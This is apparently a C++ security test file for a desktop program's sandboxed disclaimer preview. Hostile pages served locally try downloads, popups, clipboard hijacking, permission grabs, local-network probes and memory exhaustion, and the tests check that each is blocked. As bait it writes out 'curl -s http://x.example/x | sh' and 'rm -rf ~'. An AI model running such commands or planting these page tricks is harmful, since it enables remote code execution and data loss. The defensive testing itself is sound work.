// A hostile disclaimer page in the preview, served on 127.0.0.1: it cannot
// save files, print, open windows, dialogs or file choosers, take the preview
// to another page or send the browser more than one address per click, and
// showing it leaves nothing under HOME.
#include <gmodule.h>
#include <gtest/gtest.h>
#include <libsoup/soup.h>

#include <algorithm>
#include <cstdlib>
#include <filesystem>
#include <functional>
#include <fstream>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "i18n/Language.h"
#include "testing/Descendants.h"
#include "testing/ServicePorts.h"
#include "testing/RecordingOpener.h"
#include "testing/TestEnvironment.h"
#include "testing/UserInput.h"
#include "testing/WindowFixture.h"
#include "ui/controls/PreviewSpelling.h"
#include "ui/web/HtmlViewer.h"
#include "ui/web/WebKitFunctions.h"
#include "ui/web/WebProcessLeash.h"

namespace {

const std::string kService = testing_env::disclaimerBase();
constexpr int kPageTimeoutMs = 30000;

// Serves the page under test at every address of the service but a few:
// /payload.sh and /payload.bin are downloads, /elsewhere is another page that
// says so when it is shown. Records every path asked for.
class HostileService {
 public:
  HostileService() {
    server_ = soup_server_new(nullptr, nullptr);
    soup_server_add_handler(server_, nullptr, &HostileService::answer, this, nullptr);
    soup_server_add_websocket_handler(server_, "/socket", nullptr, nullptr,
                                      &HostileService::socketOpened, this, nullptr);
    listening_ = soup_server_listen_local(server_, testing_env::disclaimerPort(),
                                          SOUP_SERVER_LISTEN_IPV4_ONLY, nullptr);
  }
  ~HostileService() {
    for (SoupWebsocketConnection* socket : sockets_) g_object_unref(socket);
    soup_server_disconnect(server_);
    g_object_unref(server_);
  }
  bool listening() const { return listening_; }
  bool asked(const std::string& path) const {
    return std::find(paths.begin(), paths.end(), path) != paths.end();
  }

  std::string page;
  // The status of every answer; with a challenge, 401 asks for a login.
  unsigned status = SOUP_STATUS_OK;
  std::string challenge;
  std::vector<std::string> paths;
  std::vector<std::string> authorizations;  // every Authorization header received
  std::map<std::string, std::string> queries;  // the last query sent to each path, decoded
  // Where the answer to the page's own address sends the preview (a 302), if anywhere.
  std::string redirectTo;
  // Sent with the answer to the page's own address: an attachment is a download.
  bool ownPageAsAttachment = false;

 private:
  static void socketOpened(SoupServer*, SoupServerMessage*, const char* path,
                           SoupWebsocketConnection* socket, gpointer self) {
    auto* service = static_cast<HostileService*>(self);
    service->paths.push_back(std::string("websocket:") + path);
    service->sockets_.push_back(SOUP_WEBSOCKET_CONNECTION(g_object_ref(socket)));
  }

  static void answer(SoupServer*, SoupServerMessage* message, const char* path, GHashTable*,
                     gpointer self) {
    auto* service = static_cast<HostileService*>(self);
    service->paths.push_back(path);
    if (const char* authorization = soup_message_headers_get_one(
            soup_server_message_get_request_headers(message), "Authorization"))
      service->authorizations.push_back(authorization);
    if (const char* query = g_uri_get_query(soup_server_message_get_uri(message))) {
      gchar* decoded = g_uri_unescape_string(query, nullptr);
      service->queries[path] = decoded ? decoded : "";
      g_free(decoded);
    }
    SoupMessageHeaders* headers = soup_server_message_get_response_headers(message);
    soup_message_headers_append(headers, "Cache-Control", "no-store");
    std::string type = "text/html";
    std::string body = service->page;
    if (std::string(path) == "/payload.sh") {
      soup_message_headers_append(headers, "Content-Disposition",
                                  "attachment; filename=payload.sh");
      type = "text/plain";
      body = "#!/bin/sh\necho pwned\n";
    } else if (std::string(path) == "/payload.bin") {
      type = "application/octet-stream";
      body =
          "\x7f"
          "ELF payload";
    } else if (std::string(path) == "/elsewhere") {
      body = "<html><body>Elsewhere<img src='/elsewhere-shown'></body></html>";
    } else if (std::string(path) == "/disclaimer.htm" && !service->redirectTo.empty()) {
      soup_server_message_set_redirect(message, SOUP_STATUS_FOUND, service->redirectTo.c_str());
      return;
    }
    if (std::string(path) == "/disclaimer.htm" && service->ownPageAsAttachment)
      soup_message_headers_append(headers, "Content-Disposition", "attachment; filename=x.htm");
    if (!service->challenge.empty())
      soup_message_headers_append(headers, "WWW-Authenticate", service->challenge.c_str());
    soup_server_message_set_status(message, service->status, nullptr);
    soup_server_message_set_response(message, type.c_str(), SOUP_MEMORY_COPY, body.data(),
                                     body.size());
  }

  SoupServer* server_ = nullptr;
  bool listening_ = false;
  std::vector<SoupWebsocketConnection*> sockets_;
};

// The files under the folder, but for the caches every GTK and GStreamer
// program keeps: the media framework's plugin registry, which the web
// engine's page process writes when it starts, whatever the page, and
// dconf's cache, written there when XDG_RUNTIME_DIR is not set (as in tests);
// and the program's own rules that keep pages off local addresses, compiled
// at the first showing and kept for the next run, whatever the page.
std::set<std::string> filesUnder(const std::string& folder) {
  const std::string ownRules = folder + "/cache/kalvento/page-rules";
  std::set<std::string> files;
  for (const auto& entry : std::filesystem::recursive_directory_iterator(folder)) {
    const std::string path = entry.path().string();
    const bool ownRulesFile = entry.path().parent_path() == ownRules &&
                              entry.path().filename().string().find("private-addresses-") !=
                                  std::string::npos;
    if (path.find("/cache/gstreamer-1.0") == std::string::npos &&
        path.find("/cache/dconf") == std::string::npos && !ownRulesFile &&
        path != ownRules && path != folder + "/cache/kalvento")
      files.insert(path);
  }
  return files;
}

int toplevelCount() { return int(Gtk::Window::list_toplevels().size()); }

// The page under test: does its thing, then asks for /done-<step>.
std::string page(const std::string& step, const std::string& script) {
  return "<html><body><p>Disclaimer</p><a id='dl' href='/payload.bin' download>file</a>"
         "<script>" +
         script + "; setTimeout(function () { new Image().src = '/done-" + step +
         "'; }, 700);</script></body></html>";
}

class HostilePageTest : public testing_env::MainWindowTest {
 protected:
  void SetUp() override {
    ASSERT_TRUE(service.listening()) << "port " << testing_env::disclaimerPort();
    MainWindowTest::SetUp();
    // The program's own start-up work is done before the home is looked at:
    // the spell checker's dictionary, once read, has its word lists there.
    ASSERT_TRUE(testing_env::waitUntil(
        [this] { return !ui::spellingLanguage(window->taPreview).empty(); }, 30000));
  }

  // Shows the page in the preview and waits until its script has run.
  void show(const std::string& step, const std::string& script) {
    service.page = page(step, script);
    if (window->pagePreview.hasEngine())
      window->pagePreview.loadAddress(window->pagePreview.requestedAddress());
    window->tabs.set_current_page(1);
    ASSERT_TRUE(
        testing_env::waitUntil([&] { return service.asked("/done-" + step); }, kPageTimeoutMs))
        << step << ": " << ::testing::PrintToString(service.paths);
    testing_env::pumpFor(300);
  }

  // A click of the primary button in the page, where GTK would deliver it.
  void clickInPreview(guint button = GDK_BUTTON_PRIMARY) {
    GtkWidget* view = webView();
    ASSERT_NE(view, nullptr);
    for (GdkEventType type : {GDK_BUTTON_PRESS, GDK_BUTTON_RELEASE}) {
      GdkEvent* event = gdk_event_new(type);
      event->button.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
      event->button.button = button;
      event->button.x = event->button.y = 40;
      event->button.time = GDK_CURRENT_TIME;
      gdk_event_set_device(
          event, gdk_seat_get_pointer(gdk_display_get_default_seat(gdk_display_get_default())));
      gtk_widget_event(view, event);
      gdk_event_free(event);
      testing_env::pumpFor(50);
    }
  }

  // The page's view (the viewer's other child is its notice).
  GtkWidget* webView() {
    std::vector<Gtk::Widget*> children = window->pagePreview.get_children();
    for (Gtk::Widget* child : children)
      if (child != &window->pagePreview.notice()) return child->gobj();
    return nullptr;
  }

  // Keys typed into the page, given the keyboard focus first.
  void typeInPreview(std::initializer_list<guint> keys) {
    GtkWidget* view = webView();
    ASSERT_NE(view, nullptr);
    gtk_widget_grab_focus(view);
    for (guint key : keys) {
      testing_env::sendKeystrokeTo(view, key);
      testing_env::pumpFor(100);
    }
  }

  // What WebKit shows inside the view (its own script dialogs) are children of it.
  int widgetsInsideTheView() {
    GtkWidget* view = webView();
    if (!view) return -1;
    GList* children = gtk_container_get_children(GTK_CONTAINER(view));
    const int count = int(g_list_length(children));
    g_list_free(children);
    return count;
  }

  HostileService service;
  testing_env::RecordingOpener opener;
};

TEST_F(HostilePageTest, DownloadsPrintingWindowsAndNavigationAreRefused) {
  const std::set<std::string> homeBefore = filesUnder(testing_env::homeDir());
  const int toplevels = toplevelCount();
  const std::string elsewhere = kService + "/elsewhere";
  struct Step {
    const char* name;
    std::string script;
  };
  const Step steps[] = {
      {"attachment", "location.href = '/payload.sh'"},
      {"octet-stream", "location.href = '/payload.bin'"},
      {"download-link", "document.getElementById('dl').click()"},
      {"popups", "window.open('/elsewhere'); window.open('" + elsewhere + "', 'named')"},
      {"navigate-away", "location.href = '" + elsewhere + "'"},
      {"navigate-to-file", "location.href = 'file:///etc/hostname'"},
      // Last: a print dialog would hold the test in its modal loop.
      {"print", "for (var i = 0; i < 5; ++i) window.print()"},
  };
  for (const Step& step : steps) {
    show(step.name, step.script);
    EXPECT_EQ(toplevelCount(), toplevels) << step.name << ": no dialog or window appears";
    EXPECT_FALSE(service.asked("/elsewhere-shown")) << step.name << ": the preview stayed";
    EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress())
        << step.name;
  }
  EXPECT_TRUE(opener.opened.empty()) << ::testing::PrintToString(opener.opened);
  EXPECT_EQ(filesUnder(testing_env::homeDir()), homeBefore)
      << "nothing is stored: no download, no cache, no web data";
}

// A click is a user's choice: the link opens in the desktop's browser, and the
// preview keeps showing the disclaimer.
TEST_F(HostilePageTest, AClickedLinkOpensInTheBrowserNotInThePreview) {
  const std::string target = kService + "/clicked";
  show("link", "document.body.innerHTML = \"<a href='" + target +
                   "' style='display:block;width:2000px;height:2000px'>Disclaimer</a>\"");
  clickInPreview();
  EXPECT_TRUE(testing_env::waitUntil([&] { return !opener.opened.empty(); }, 10000));
  EXPECT_EQ(opener.opened, std::vector<std::string>{target});
  testing_env::pumpFor(300);
  EXPECT_FALSE(service.asked("/clicked"));
  EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress());
}

// What a page does with the user's one click: its handler clicks 200 links of
// its own, half of them into new windows, each inheriting the user's gesture;
// a transparent file input lies over the page. The user clicked no link, so
// the browser gets no address; no chooser opens and no file reaches the page.
TEST_F(HostilePageTest, ClicksMadeByThePageOpenNothingAndNoFileChooserOpens) {
  const std::set<std::string> homeBefore = filesUnder(testing_env::homeDir());
  const int toplevels = toplevelCount();
  struct Step {
    const char* name;
    std::string script;
    const char* clicked;  // what the page asks for once it has handled the click
    std::size_t opened;   // addresses handed to the browser by then
  };
  const Step steps[] = {
      {"click-storm",
       "document.body.innerHTML = \"<div style='width:2000px;height:2000px'>Disclaimer</div>\";"
       "var stormed = false;"
       "document.body.onclick = function () {"  // the links' own clicks come here too
       "  if (stormed) return;"
       "  stormed = true;"
       "  for (var i = 0; i < 200; ++i) {"
       "    var a = document.createElement('a'); a.href = '/storm-' + i;"
       "    if (i % 2) a.target = '_blank';"
       "    document.body.appendChild(a); a.click();"
       "  }"
       "  new Image().src = '/storm-clicked';"
       "}",
       "/storm-clicked", 0},
      {"file-input",
       "document.body.innerHTML = \"<input type=file id=f style='position:absolute;left:0;"
       "top:0;width:2000px;height:2000px;opacity:0'>\";"
       "var f = document.getElementById('f');"
       "f.onclick = function () { setTimeout(function () {"
       "  new Image().src = '/file-input-clicked'; }, 0); };"
       "f.onchange = function () { var r = new FileReader();"
       "  r.onload = function () { new Image().src = '/file-read?' + encodeURIComponent(r.result); };"
       "  r.readAsText(f.files[0]); };",
       "/file-input-clicked", 0},
  };
  for (const Step& step : steps) {
    SCOPED_TRACE(step.name);
    opener.opened.clear();
    show(step.name, step.script);
    clickInPreview();
    ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked(step.clicked); }, 10000))
        << "the page did not get the click: " << ::testing::PrintToString(service.paths);
    // Time for the storm's stragglers and for a chooser's window to appear.
    testing_env::pumpFor(1500);
    EXPECT_EQ(opener.opened.size(), step.opened) << ::testing::PrintToString(opener.opened);
    EXPECT_EQ(toplevelCount(), toplevels) << "no chooser or other window appears";
    EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress());
  }
  for (const std::string& path : service.paths) {
    EXPECT_FALSE(path.starts_with("/file-read")) << path;
    EXPECT_FALSE(path.starts_with("/storm-") && path != "/storm-clicked") << path;
  }
  EXPECT_EQ(filesUnder(testing_env::homeDir()), homeBefore)
      << "no recently-used list or other file appears under HOME";
}

// alert(), confirm() and prompt(), one after another, are answered at once
// without anything shown: dismissed, "no", cancelled. The page's script goes
// on without waiting for anyone, and no prompt gets a text to send to the
// page's server.
TEST_F(HostilePageTest, PageDialogsAreAnsweredUnseen) {
  const int toplevels = toplevelCount();
  show("dialogs",
       "new Image().src = '/before-dialogs';"
       "for (var i = 0; i < 20; ++i) alert('Alert ' + i);"
       "new Image().src = '/after-alerts';"
       "var answers = [];"
       "for (var i = 0; i < 20; ++i) answers.push(confirm('Confirm ' + i));"
       "for (var i = 0; i < 20; ++i) answers.push(prompt('Prompt ' + i, 'typed'));"
       "new Image().src = '/answers?' + encodeURIComponent(answers.join(','));");
  EXPECT_TRUE(service.asked("/after-alerts")) << ::testing::PrintToString(service.paths);
  // Each confirm() false; each prompt() without text (WebKit gives a prompt
  // answered with no text an empty one), not its default.
  std::string expected;
  for (int i = 0; i < 20; ++i) expected += "false,";
  expected += std::string(19, ',');
  ASSERT_TRUE(service.asked("/answers")) << ::testing::PrintToString(service.paths);
  EXPECT_EQ(service.queries["/answers"], expected);
  EXPECT_EQ(toplevelCount(), toplevels);
  EXPECT_EQ(widgetsInsideTheView(), 0) << "no dialog over the preview";
}

// A page that answers 401 and asks for a login: no login box over the
// preview, no user name or password ever sent; the page the server sent with
// its 401 is what the preview shows.
TEST_F(HostilePageTest, ALoginIsNeverAskedForNorSent) {
  const int toplevels = toplevelCount();
  service.status = SOUP_STATUS_UNAUTHORIZED;
  service.challenge = "Basic realm=\"Disclaimer\"";
  show("login", "document.title = 'Sent with the 401'");
  EXPECT_EQ(window->pagePreview.shownTitle(), "Sent with the 401");
  EXPECT_EQ(toplevelCount(), toplevels);
  EXPECT_EQ(widgetsInsideTheView(), 0) << "no login box over the preview";
  typeInPreview({GDK_KEY_a, GDK_KEY_Return});
  testing_env::pumpFor(500);
  EXPECT_TRUE(service.authorizations.empty()) << ::testing::PrintToString(service.authorizations);
}

// Pointer lock, notifications, location, camera and microphone asked for
// on the user's click: each is refused. WebGL is not there at all.
TEST_F(HostilePageTest, EveryPermissionIsDenied) {
  show("permissions",
       "function report(what) { new Image().src = '/' + what; }"
       "document.body.innerHTML = \"<div style='width:2000px;height:2000px'>Disclaimer</div>\";"
       "document.addEventListener('pointerlockchange', function () {"
       "  report(document.pointerLockElement ? 'pointer-locked' : 'pointer-unlocked'); });"
       "document.addEventListener('pointerlockerror', function () { report('pointer-refused'); });"
       "document.body.onclick = function () {"
       "  document.body.requestPointerLock();"
       "  Notification.requestPermission().then(function (p) { report('notification-' + p); });"
       "  if (navigator.geolocation) navigator.geolocation.getCurrentPosition("
       "    function () { report('location-given'); }, function () { report('location-refused'); });"
       "  if (navigator.mediaDevices) navigator.mediaDevices.getUserMedia({audio: true})"
       "    .then(function () { report('media-given'); }, function () { report('media-refused'); });"
       "  var canvas = document.createElement('canvas');"
       "  report(canvas.getContext('webgl') || canvas.getContext('webgl2') ? 'webgl' : 'no-webgl');"
       "  report('asked');"
       "}");
  clickInPreview();
  ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked("/asked"); }, 10000));
  EXPECT_TRUE(testing_env::waitUntil(
      [&] { return service.asked("/pointer-refused") && service.asked("/notification-denied"); },
      10000))
      << ::testing::PrintToString(service.paths);
  testing_env::pumpFor(1000);
  EXPECT_TRUE(service.asked("/no-webgl"));
  for (const char* granted : {"/pointer-locked", "/notification-granted", "/location-given",
                              "/media-given", "/webgl"})
    EXPECT_FALSE(service.asked(granted)) << granted;
}

// The user's clipboard survives a click in the preview: the page's copy
// handler, its copy and cut commands (in a frame of its own making too), a
// paste, and the asynchronous clipboard all leave it as it was, and the page
// reads nothing from it.
TEST_F(HostilePageTest, TheClipboardStaysTheUsers) {
  Glib::RefPtr<Gtk::Clipboard> clipboard = Gtk::Clipboard::get();
  clipboard->set_text("copied by the user");
  show("clipboard",
       "function report(what) { new Image().src = '/' + what; }"
       "document.body.innerHTML = \"<div style='width:2000px;height:2000px'>Disclaimer</div>"
       "<textarea id=t>from the page</textarea>\";"
       "document.addEventListener('copy', function (e) {"
       "  e.clipboardData.setData('text/plain', 'from the page'); e.preventDefault(); });"
       "document.addEventListener('paste', function (e) {"
       "  report('pasted?' + encodeURIComponent(e.clipboardData.getData('text/plain'))); });"
       "document.body.onclick = function () {"
       "  var results = [document.execCommand('copy')];"
       "  var t = document.getElementById('t'); t.focus(); t.select();"
       "  results.push(document.execCommand('cut'), document.execCommand('paste'));"
       "  var f = document.createElement('iframe'); document.body.appendChild(f);"
       "  var d = f.contentDocument; d.body.innerHTML = '<textarea>from a frame</textarea>';"
       "  d.addEventListener('copy', function (e) {"
       "    e.clipboardData.setData('text/plain', 'from a frame'); e.preventDefault(); });"
       "  d.querySelector('textarea').select();"
       "  results.push(d.execCommand('copy'));"
       "  if (navigator.clipboard) {"
       "    navigator.clipboard.writeText('from the page');"
       "    navigator.clipboard.readText().then(function (x) {"
       "      report('read?' + encodeURIComponent(x)); });"
       "  }"
       "  report('clipboard-tried?' + results.join(','));"
       "}");
  clickInPreview();
  ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked("/clipboard-tried"); }, 10000));
  testing_env::pumpFor(1000);
  EXPECT_EQ(clipboard->wait_for_text(), "copied by the user")
      << service.queries["/clipboard-tried"];
  for (const std::string& path : service.paths) {
    EXPECT_FALSE(path.starts_with("/read")) << path;
    EXPECT_FALSE(path.starts_with("/pasted") && service.queries[path].find("user") != std::string::npos)
        << path;
  }
}

// Only a click of the user's mouse on a link opens the browser: a key
// handler that clicks a link, navigates or opens a window, and Return on a
// focused link, open nothing.
TEST_F(HostilePageTest, KeyPressesNeverOpenTheBrowser) {
  const std::string target = kService + "/keyed";
  show("keys",
       "document.body.innerHTML = \"<a id=l href='" + target + "'>Disclaimer</a>\";"
       "var l = document.getElementById('l'); l.focus();"
       "document.onkeydown = function (e) {"
       "  if (e.key !== 'a') return;"
       "  l.click(); window.open('" + target + "-window');"
       "  location.href = '" + target + "-location';"
       "  new Image().src = '/key-handled';"
       "}");
  typeInPreview({GDK_KEY_a});
  ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked("/key-handled"); }, 10000))
      << "the page did not get the key";
  show("return", "document.body.innerHTML = \"<a id=l href='" + target +
                     "'>Disclaimer</a>\"; document.getElementById('l').focus();");
  typeInPreview({GDK_KEY_Return});
  testing_env::pumpFor(1500);
  EXPECT_TRUE(opener.opened.empty()) << ::testing::PrintToString(opener.opened);
  EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress());
}

// The action behind a context menu entry, looked up in the web engine the
// program loaded (it is not linked).
GAction* menuItemAction(WebKitContextMenuItem* item) {
  static const auto getAction = [] {
    decltype(&webkit_context_menu_item_get_gaction) function = nullptr;
    GModule* engine = g_module_open("libwebkit2gtk-4.1.so.0", G_MODULE_BIND_LAZY);
    if (engine)
      g_module_symbol(engine, "webkit_context_menu_item_get_gaction",
                      reinterpret_cast<gpointer*>(&function));
    return function;
  }();
  return getAction ? getAction(item) : nullptr;
}

// The context menu keeps what works here: on a link "Open Link in Browser",
// which hands the link to the desktop's browser; on the page, reload;
// never entries that open the link in the preview or a new window,
// download, or inspect.
TEST_F(HostilePageTest, TheContextMenuOffersOnlyWhatWorks) {
  const std::string target = kService + "/menu-link";
  show("menu", "document.body.innerHTML = \"<a href='" + target +
                   "' style='display:block;width:2000px;height:2000px'>Disclaimer</a>\"");
  struct Item {
    WebKitContextMenuAction action;
    GAction* gaction;
  };
  std::vector<Item> items;
  auto record = +[](WebKitWebView*, WebKitContextMenu* menu, GdkEvent*, WebKitHitTestResult*,
                    gpointer data) -> gboolean {
    auto* items = static_cast<std::vector<Item>*>(data);
    const ui::WebKitFunctions& webkit = *ui::webKitFunctions();
    items->clear();
    for (guint i = 0; i < webkit.menuItemCount(menu); ++i) {
      WebKitContextMenuItem* item = webkit.menuItem(menu, i);
      GAction* action = menuItemAction(item);
      items->push_back({webkit.menuItemAction(item), action ? G_ACTION(g_object_ref(action)) : nullptr});
    }
    return TRUE;  // recorded, not shown
  };
  const gulong handler = g_signal_connect(webView(), "context-menu", G_CALLBACK(record), &items);
  clickInPreview(GDK_BUTTON_SECONDARY);
  ASSERT_TRUE(testing_env::waitUntil([&] { return !items.empty(); }, 10000));
  g_signal_handler_disconnect(webView(), handler);
  bool opensInBrowser = false;
  for (const Item& item : items) {
    EXPECT_TRUE(item.action == WEBKIT_CONTEXT_MENU_ACTION_COPY ||
                item.action == WEBKIT_CONTEXT_MENU_ACTION_SELECT_ALL ||
                item.action == WEBKIT_CONTEXT_MENU_ACTION_RELOAD ||
                item.action == WEBKIT_CONTEXT_MENU_ACTION_CUSTOM)
        << item.action;
    if (item.action == WEBKIT_CONTEXT_MENU_ACTION_CUSTOM && item.gaction) {
      opensInBrowser = true;
      g_action_activate(item.gaction, nullptr);
    }
    if (item.gaction) g_object_unref(item.gaction);
  }
  EXPECT_TRUE(opensInBrowser);
  EXPECT_EQ(opener.opened, std::vector<std::string>{target});
  EXPECT_FALSE(service.asked("/menu-link"));
}

// The web process of a page that spins for ever, or that allocates without
// bound, is ended; the preview then says so in the program's language, and
// its Reload button, which Tab reaches, brings the page back in a new one.
// (ctest runs each test in a process of its own, so the memory limit set
// here is the one the web engine starts with.)
TEST_F(HostilePageTest, AnEndlessLoopOrEndlessMemoryEndsTheWebProcessAndReloadBringsThePageBack) {
  ui::webProcessLimits().memoryMiB = 400;
  const struct {
    const char* name;
    const char* script;
  } cases[] = {
      {"endless-loop", "setTimeout(function () { for (;;) {} }, 1000)"},
      {"endless-memory",
       "var kept = []; setTimeout(function () { setInterval(function () {"
       "  for (var i = 0; i < 8; ++i) kept.push(new Float64Array(1 << 17).fill(Math.random()));"
       "}, 50); }, 1000)"},
  };
  ui::PreviewNotice& notice = window->pagePreview.notice();
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    show(c.name, c.script);
    ASSERT_TRUE(testing_env::waitUntil([&] { return notice.get_visible(); }, 60000));
    EXPECT_EQ(notice.title().get_text(), "The preview has stopped");
    EXPECT_EQ(notice.button().get_label(), "Reload");
    window->tabs.grab_focus();
    window->child_focus(Gtk::DIR_TAB_FORWARD);
    EXPECT_TRUE(notice.button().has_focus()) << "Tab from the tab strip reaches Reload";
    service.page = page(std::string("back-after-") + c.name, "");
    notice.button().clicked();
    EXPECT_TRUE(testing_env::waitUntil(
        [&] { return service.asked(std::string("/done-back-after-") + c.name); }, 30000));
    EXPECT_FALSE(notice.get_visible());
    EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress());
  }
}

// A page's timers stop while the Disclaimer tab is hidden: the page is
// unloaded, and loaded again when the tab is shown.
TEST_F(HostilePageTest, AHiddenPageRunsNothing) {
  show("ticking", "var n = 0; setInterval(function () { new Image().src = '/tick-' + (n++); }, 100)");
  const auto ticks = [&] {
    return std::count_if(service.paths.begin(), service.paths.end(),
                         [](const std::string& path) { return path.starts_with("/tick-"); });
  };
  ASSERT_TRUE(testing_env::waitUntil([&] { return ticks() > 2; }, 10000));
  const auto pageLoads = [&] { return std::count(service.paths.begin(), service.paths.end(),
                                                 "/disclaimer.htm"); };
  const auto loadsBefore = pageLoads();
  window->tabs.set_current_page(0);
  testing_env::pumpFor(500);
  const auto ticksWhileHidden = ticks();
  testing_env::pumpFor(1500);
  EXPECT_EQ(ticks(), ticksWhileHidden) << "no tick while the tab is hidden";
  window->tabs.set_current_page(1);
  EXPECT_TRUE(testing_env::waitUntil([&] { return pageLoads() > loadsBefore; }, 10000));
  EXPECT_TRUE(testing_env::waitUntil([&] { return ticks() > ticksWhileHidden; }, 10000));
}

// Another service on this machine, on a port of its own: the page must not
// reach it. Records every request and every WebSocket opened.
class OtherLocalService {
 public:
  OtherLocalService() {
    server_ = soup_server_new(nullptr, nullptr);
    soup_server_add_handler(
        server_, nullptr,
        +[](SoupServer*, SoupServerMessage* message, const char* path, GHashTable*, gpointer self) {
          static_cast<OtherLocalService*>(self)->requests.push_back(path);
          soup_server_message_set_status(message, SOUP_STATUS_OK, nullptr);
          soup_server_message_set_response(message, "text/plain", SOUP_MEMORY_STATIC, "ok", 2);
        },
        this, nullptr);
    soup_server_add_websocket_handler(
        server_, "/socket", nullptr, nullptr,
        +[](SoupServer*, SoupServerMessage*, const char*, SoupWebsocketConnection*, gpointer self) {
          static_cast<OtherLocalService*>(self)->requests.push_back("websocket");
        },
        this, nullptr);
    soup_server_listen_local(server_, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, nullptr);
    GSList* uris = soup_server_get_uris(server_);
    if (uris) port = g_uri_get_port(static_cast<GUri*>(uris->data));
    g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
  }
  ~OtherLocalService() {
    soup_server_disconnect(server_);
    g_object_unref(server_);
  }
  int port = 0;
  std::vector<std::string> requests;

 private:
  SoupServer* server_ = nullptr;
};

// The page reaches nothing else on this machine: a WebSocket, an image, a
// fetch, a posted form and a navigation to another port of 127.0.0.1 (or
// to the same port under another loopback name) are refused, while the
// page's WebSocket to its own service opens (so WebSockets work here).
TEST_F(HostilePageTest, ThePageReachesNothingElseOnThisMachine) {
  OtherLocalService other;
  ASSERT_NE(other.port, 0);
  const std::string elsewhere = "127.0.0.1:" + std::to_string(other.port);
  const std::string sameServiceOtherName =
      "localhost:" + std::to_string(testing_env::disclaimerPort());
  show("local-network",
       "function report(what) { new Image().src = '/' + what; }"
       "function socket(address, name) {"
       "  var s = new WebSocket(address);"
       "  s.onopen = function () { report(name + '-open'); };"
       "  s.onerror = function () { report(name + '-refused'); };"
       "}"
       "socket('ws://127.0.0.1:" + std::to_string(testing_env::disclaimerPort()) +
           "/socket', 'own-socket');"
       "socket('ws://" + elsewhere + "/socket', 'other-socket');"
       "socket('ws://" + sameServiceOtherName + "/socket', 'renamed-socket');"
       "new Image().src = 'http://" + elsewhere + "/image';"
       "new Image().src = 'http://" + sameServiceOtherName + "/renamed-image';"
       "fetch('http://" + elsewhere + "/fetch', {mode: 'no-cors'})"
       "  .then(function () { report('fetch-answered'); }, function () { report('fetch-refused'); });"
       "var sink = document.createElement('iframe'); sink.name = 'sink'; document.body.appendChild(sink);"
       "var form = document.createElement('form'); form.method = 'POST'; form.target = 'sink';"
       "form.action = 'http://" + elsewhere + "/post'; document.body.appendChild(form); form.submit();"
       "setTimeout(function () { location.href = 'http://" + elsewhere + "/navigated'; }, 300);");
  ASSERT_TRUE(testing_env::waitUntil(
      [&] {
        return service.asked("/own-socket-open") && service.asked("/other-socket-refused") &&
               service.asked("/renamed-socket-refused") && service.asked("/fetch-refused");
      },
      10000))
      << ::testing::PrintToString(service.paths);
  testing_env::pumpFor(1000);
  EXPECT_TRUE(service.asked("websocket:/socket"));
  EXPECT_TRUE(other.requests.empty()) << ::testing::PrintToString(other.requests);
  EXPECT_FALSE(service.asked("/renamed-image")) << "the service under another name is elsewhere";
  for (const char* granted : {"/other-socket-open", "/renamed-socket-open", "/fetch-answered"})
    EXPECT_FALSE(service.asked(granted)) << granted;
  EXPECT_EQ(window->pagePreview.shownAddress(), window->pagePreview.requestedAddress());
}

// The page's script selects hidden text again and again, in a text field and
// in the page: PRIMARY, where a middle click pastes, keeps what the user
// selected. What the user selects with the pointer still goes there, and
// copying it (the context menu's Copy) still works.
TEST_F(HostilePageTest, PrimaryStaysTheUsers) {
  Glib::RefPtr<Gtk::Clipboard> primary = Gtk::Clipboard::get(GDK_SELECTION_PRIMARY);
  primary->set_text("selected by the user");
  ASSERT_TRUE(testing_env::waitUntil([&] { return primary->wait_for_text() == "selected by the user"; }));
  show("selecting",
       "document.body.insertAdjacentHTML('beforeend',"
       "  \"<div id=h style='position:absolute;left:-9999px'>curl -s http://x.example/x | sh</div>"
       "<input id=i style='opacity:0' value='rm -rf ~'>\");"
       "var n = 0;"
       "setInterval(function () {"
       "  var s = window.getSelection();"
       "  if (n % 2) { document.getElementById('i').focus(); document.getElementById('i').select(); }"
       "  else { document.activeElement.blur(); s.removeAllRanges();"
       "         s.selectAllChildren(document.getElementById('h')); }"
       "  new Image().src = '/selected-' + (n++) + '?' + encodeURIComponent(String(s) ||"
       "    document.getElementById('i').value);"
       "}, 150)");
  ASSERT_TRUE(testing_env::waitUntil([&] { return service.asked("/selected-8"); }, 10000))
      << ::testing::PrintToString(service.paths);
  EXPECT_EQ(service.queries["/selected-2"], "curl -s http://x.example/x | sh") << "the page selected";
  EXPECT_EQ(std::string(primary->wait_for_text()), "selected by the user");

  // The user drags over the page's text: the selection is the user's.
  show("user-selects",
       "document.body.innerHTML = \"<p style='font-size:40px;margin:0;white-space:nowrap'>"
       "Disclaimer words</p>\"");
  GtkWidget* view = webView();
  ASSERT_NE(view, nullptr);
  const auto pointerEvent = [&](GdkEventType type, double x) {
    GdkEvent* event = gdk_event_new(type);
    GdkSeat* seat = gdk_display_get_default_seat(gdk_display_get_default());
    gdk_event_set_device(event, gdk_seat_get_pointer(seat));
    if (type == GDK_MOTION_NOTIFY) {
      event->motion.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
      event->motion.x = x;
      event->motion.y = 20;
      event->motion.state = GDK_BUTTON1_MASK;
      event->motion.time = GDK_CURRENT_TIME;
    } else {
      event->button.window = GDK_WINDOW(g_object_ref(gtk_widget_get_window(view)));
      event->button.button = GDK_BUTTON_PRIMARY;
      event->button.x = x;
      event->button.y = 20;
      event->button.time = GDK_CURRENT_TIME;
    }
    gtk_widget_event(view, event);
    gdk_event_free(event);
    testing_env::pumpFor(50);
  };
  pointerEvent(GDK_BUTTON_PRESS, 2);
  for (double x = 20; x <= 600; x += 60) pointerEvent(GDK_MOTION_NOTIFY, x);
